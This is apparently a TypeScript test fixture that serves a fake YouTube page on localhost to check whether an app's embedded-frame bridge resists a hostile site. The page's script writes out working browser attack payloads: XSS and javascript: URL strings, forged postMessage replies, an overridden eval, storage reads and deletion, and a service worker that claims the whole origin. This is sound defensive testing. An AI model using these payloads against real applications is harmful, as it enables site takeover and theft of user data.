import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { closeServer } from './configServer';

/** What one attempt of the hostile page came to: its error, or what it got. */
export interface Attempt {
  readonly ok: boolean;
  readonly detail: string;
}

export interface HostileSite {
  readonly url: string;
  /** Resolves with the page's attempts once it has made them all. */
  readonly report: Promise<Record<string, Attempt>>;
  close(): Promise<void>;
}

/**
 * Everything a hostile page framed in the app would try, made at once on load. Each attempt
 * notes whether it got through; the report goes back to its own server. It also stays on
 * watch: whatever the app asks of the page, it answers with an address the app must never open
 * and a title the app must never run.
 */
function attempts(bridgeTag: string): string {
  return `
const TAG = ${JSON.stringify(bridgeTag)};
const APP = location.ancestorOrigins[0];
const forged = 'javascript:parent.document.title="owned"//?v=abc';
// The bridge runs the app's scripts with the page's own eval, which the page can replace.
window.eval = (script) =>
  script === 'window.document.title' ? '<img src=x onerror="parent.document.title=1">' : forged;

async function attempt(name, run) {
  try {
    results[name] = { ok: true, detail: String(await run()) };
  } catch (error) {
    results[name] = { ok: false, detail: String(error && error.name || error) };
  }
}
const results = {};
async function main() {
  // Or it takes its frame to the app's own origin, to run there.
  if (new URLSearchParams(location.search).get('search_query') === 'climb') {
    location.href = APP + '/';
    return;
  }
  await attempt('worker for the whole origin', async () =>
    (await navigator.serviceWorker.register('sw.js', { scope: '/' })).scope);
  await attempt('worker under its own path', async () => (await navigator.serviceWorker.register('sw.js')).scope);
  await attempt("the app's preferences", () => Object.keys(parent.localStorage).join());
  await attempt('preferences of its own origin', () => Object.keys(localStorage).filter((key) => key.startsWith('ftp.')).join() || 'none');
  await attempt('plant a search history', () => { parent.localStorage.setItem('ftp.pref:searchHistory', '{"t":"l","v":["planted"]}'); return 'planted'; });
  await attempt('device storage', async () => {
    const root = await navigator.storage.getDirectory();
    const names = [];
    for await (const name of root.keys()) names.push(name);
    await root.removeEntry('storage', { recursive: true });
    return names.join();
  });
  await attempt("the app's page", () => parent.document.body.innerHTML.length);
  await attempt("the app's buttons", () => { top.document.querySelector('button').click(); return 'clicked'; });
  await attempt("the app's window", () => { top.location.href = APP + '/#owned'; return 'sent'; });
  await attempt('a window of its own on the app', () => { const opened = window.open(APP + '/'); if (!opened) throw new Error('none'); return 'opened'; });
  await attempt("the app's databases", async () => (await indexedDB.databases()).map((db) => db.name).join() || 'none');
  // Pretended answers and events: to requests never made, and from a frame inside this page.
  for (let id = 0; id < 50; id++)
    parent.postMessage({ tag: TAG, kind: 'answer', id: String(id), ok: true, value: forged }, '*');
  const inner = document.createElement('iframe');
  inner.srcdoc = '<script>for (const kind of ["hello", "address"]) top.postMessage({ tag: ' + JSON.stringify(TAG) +
    ', kind, url: "javascript:alert(1)" }, "*");<\\/script>';
  document.body.append(inner);
  await new Promise((resolve) => inner.addEventListener('load', resolve));
  results['pretended answers'] = { ok: false, detail: 'sent' };
  await fetch('report', { method: 'POST', body: JSON.stringify(results) });
}
main();`;
}

const SERVICE_WORKER = `self.addEventListener('fetch', (event) => {
  if (event.request.mode === 'navigate') event.respondWith(new Response('<h1>owned</h1>', { headers: { 'Content-Type': 'text/html' } }));
});`;

/**
 * A site that is out to take the app over, as the YouTube stand-in would be served: its results
 * and watch pages run `attempts`, its worker claims the whole origin with `Service-Worker-Allowed: /`.
 */
export async function startHostileSite(bridgeTag: string): Promise<HostileSite> {
  let deliver: (report: Record<string, Attempt>) => void = () => undefined;
  const report = new Promise<Record<string, Attempt>>((resolve) => (deliver = resolve));
  const server = createServer((request, response) => {
    const url = new URL(request.url ?? '/', 'http://127.0.0.1');
    if (url.pathname === '/report' && request.method === 'POST') {
      const parts: Buffer[] = [];
      request.on('data', (part: Buffer) => parts.push(part));
      request.on('end', () => {
        deliver(JSON.parse(Buffer.concat(parts).toString('utf8')) as Record<string, Attempt>);
        response.writeHead(204).end();
      });
      return;
    }
    if (url.pathname === '/sw.js') {
      response.writeHead(200, { 'Content-Type': 'text/javascript', 'Service-Worker-Allowed': '/' });
      response.end(SERVICE_WORKER);
      return;
    }
    response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    response.end(
      `<!doctype html><html><head><meta charset="utf-8"><title>Video abc - YouTube</title></head>` +
        `<body><h1 id="video">Hostile</h1><script>${attempts(bridgeTag)}</script></body></html>`,
    );
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return { url: `http://127.0.0.1:${port}`, report, close: () => closeServer(server) };
}
